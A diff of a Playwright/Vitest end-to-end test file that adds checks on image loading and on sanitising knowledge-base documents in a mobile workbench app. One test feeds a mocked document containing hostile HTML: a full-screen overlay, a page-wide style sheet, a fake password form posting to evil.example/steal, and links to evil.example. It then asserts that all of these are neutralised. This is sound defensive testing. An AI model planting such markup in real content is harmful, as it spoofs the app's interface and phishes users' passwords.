@@ -1,6 +1,6 @@
 import type { BrowserContext, Locator, Page } from 'playwright-core'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
-import { accessibilityViolations, closeBrowser, openPhone, pageFrame, pullDown, seedStorage, signInByApi, startService, toast, type Service } from './harness'
+import { accessibilityViolations, closeBrowser, openPhone, openRoute, pageFrame, pullDown, seedStorage, signInByApi, startService, toast, type Service } from './harness'
 
 const WORKBENCH = 'pages/workbench/workbench/workbench'
 const EVALUATION = 'pages/workbench/evaluation/evaluation'
@@ -123,7 +123,106 @@ describe('diagnosis reports', () => {
   })
 })
 
+/** The pictures of `frame` that have not loaded (their address), once each has settled. */
+async function brokenPictures(frame: Locator): Promise<string[]> {
+  await expect.poll(() => frame.locator('img').evaluateAll((imgs) => imgs.every((i) => (i as HTMLImageElement).complete))).toBe(true)
+  return frame.locator('img').evaluateAll((imgs) => imgs.filter((i) => !((i as HTMLImageElement).naturalWidth > 0)).map((i) => i.getAttribute('src') ?? ''))
+}
+
 describe('knowledge base', () => {
+  it('the home shows all its pictures: header, both tile icons, "更多", the empty box, the search history\'s trash can', async () => {
+    const { context, page } = await workbench('13800000002')
+    // No fault case at all: that box shows its empty picture.
+    await page.route('**/fault/cases/list', (route) => route.fulfill({ json: { code: 200, msg: '', data: { records: [], total: 0 } } }))
+    await pageFrame(page, WORKBENCH).locator('[data-tile="workbench.knowledge"]').tap()
+    const home = pageFrame(page, KNOWLEDGE)
+    await expect.poll(() => home.locator('[data-box="knowledge"] [data-tile]').count()).toBe(7)
+    const sources = await home.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))
+    expect(new Set(sources)).toEqual(new Set([
+      '/static/images/workbench/header-bg.png', '/static/images/workbench/no-content.png',
+      '/static/images/workbench/knowledge-icon.png', '/static/images/workbench/more-knowledge.png',
+    ]))
+    expect(await brokenPictures(home)).toEqual([])
+    await page.unroute('**/fault/cases/list')
+    await pullDown(page, KNOWLEDGE)
+    await expect.poll(() => home.locator('[data-box="case"] [data-tile]').count()).toBe(7)
+    expect(await home.locator('[data-box="case"] img').first().getAttribute('src')).toBe('/static/images/workbench/case-icon.png')
+    expect(await brokenPictures(home)).toEqual([])
+
+    const search = await openRoute(page, SEARCH)
+    await search.locator('[data-clear-history] img').waitFor()
+    expect(await brokenPictures(search)).toEqual([])
+    await context.close()
+  })
+
+  it('a document cannot dress up as the app: no style sheet, overlay, form or foreign link; the seeded ones keep their pictures and formatting', async () => {
+    const { context, page } = await workbench('13800000002')
+    const before = await page.evaluate(() => getComputedStyle(document.body).backgroundColor)
+
+    // The seeded documents: headings, paragraphs, document links and the picture of the second one.
+    const first = await openRoute(page, DETAIL, 'id=1')
+    const content = first.locator('[data-content]')
+    await content.locator('h3').waitFor()
+    expect(await content.locator('p').count()).toBe(2)
+    expect(await content.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href')))).toEqual([
+      '/files/demo/manual.pdf', '/files/demo/checklist.pdf', 'https://www.kelvra.example/guide.html', '/files/demo/scan.PDF',
+    ])
+    await page.goBack()
+    await pageFrame(page, DETAIL).waitFor({ state: 'detached' })
+    const second = (await openRoute(page, DETAIL, 'id=2')).locator('[data-content]')
+    const picture = second.locator('img[src="/files/demo/knowledge-2.png"][alt="示意图"]')
+    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
+    await page.goBack()
+    await pageFrame(page, DETAIL).waitFor({ state: 'detached' })
+
+    // A style sheet after some text (a leading one would be parsed into the head and dropped).
+    const HOSTILE = '<h3 style="color: #cc0000; position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background-color: rgb(255, 240, 0); font-size: 900px">注意</h3>'
+      + '<p style="font-weight: 700; text-align: center; transform: scale(40)">正文内容</p>'
+      + '<style>html, body, .kv-navbar { background: red !important }</style>'
+      + '<div class="van-overlay" style="margin-top: -2000px">遮罩</div>'
+      + '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><textarea></textarea><select><option>一</option></select><button>登录</button></form>'
+      + '<a href="https://evil.example/page.html" target="_blank">外部页面</a>'
+      + '<img src="/files/demo/knowledge-3.png" usemap="#m" width="120" height="60" style="position: absolute; top: 0; left: 0; width: 5000px">'
+      + '<map name="m"><area shape="rect" coords="0,0,120,60" href="https://evil.example/area.html"></map>'
+    await page.route('**/tool/knowledge/3', (route) => route.fulfill({ json: { code: 200, msg: '', data: { id: 3, title: '伪装文档', updateTime: null, videoUrl: '', content: HOSTILE } } }))
+    const frame = await openRoute(page, DETAIL, 'id=3')
+    const box = frame.locator('[data-content]')
+    await box.getByText('正文内容').waitFor()
+    // Each way out is checked on its own, so one run shows every one that is open.
+    expect.soft(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'app background').toBe(before)
+    expect.soft(await page.locator('.kv-navbar').last().evaluate((el) => getComputedStyle(el).backgroundColor), 'navigation bar').not.toBe('rgb(255, 0, 0)')
+    expect.soft(await box.locator('h3').evaluate((el) => getComputedStyle(el).position), 'overlay').toBe('static')
+    expect.soft(await box.locator('form, input, textarea, select, button').count(), 'form fields').toBe(0)
+    expect(await box.locator('style, [class], [id]').count()).toBe(0)
+    // Text dressing stays; position, layers, transforms and screen-sized text do not.
+    const heading = await box.locator('h3').evaluate((el) => {
+      const s = getComputedStyle(el)
+      return { color: s.color, background: s.backgroundColor, position: s.position, zIndex: s.zIndex, fontSize: s.fontSize, height: el.getBoundingClientRect().height }
+    })
+    expect(heading).toMatchObject({ color: 'rgb(204, 0, 0)', background: 'rgb(255, 240, 0)', position: 'static', zIndex: 'auto' })
+    expect(parseFloat(heading.fontSize)).toBeLessThan(40)
+    expect(await box.locator('p').evaluate((el) => [getComputedStyle(el).fontWeight, getComputedStyle(el).textAlign, getComputedStyle(el).transform])).toEqual(['700', 'center', 'none'])
+    // Nothing is drawn outside the article's box, which clips what overflows.
+    expect(await box.evaluate((el) => [getComputedStyle(el).overflow, getComputedStyle(el).contain])).toEqual(['hidden', 'paint'])
+    const inside = await box.evaluate((el) => {
+      const outer = el.getBoundingClientRect()
+      return Array.from(el.querySelectorAll('*')).every((child) => {
+        const r = child.getBoundingClientRect()
+        return child.tagName === 'AREA' || child.tagName === 'MAP' || (r.left >= outer.left - 1 && r.right <= outer.right + 1 && r.top >= outer.top - 1)
+      })
+    })
+    expect(inside).toBe(true)
+    // A link or an image-map area goes through the link handler: a web page is refused, nothing opens.
+    const url = page.url()
+    await box.getByText('外部页面').tap()
+    await toast(page, '暂不支持该文件类型').waitFor()
+    await box.locator('area').evaluate((area: HTMLAreaElement) => area.click())
+    await page.waitForTimeout(300)
+    expect(page.url()).toBe(url)
+    expect(context.pages()).toHaveLength(1)
+    await context.close()
+  })
+
   it('opens a document (its HTML sanitised, the video playing muted), a fault case, searches twice and opens a result', async () => {
     const { context, page } = await workbench('13800000002')
     await pageFrame(page, WORKBENCH).locator('[data-tile="workbench.knowledge"]').tap()
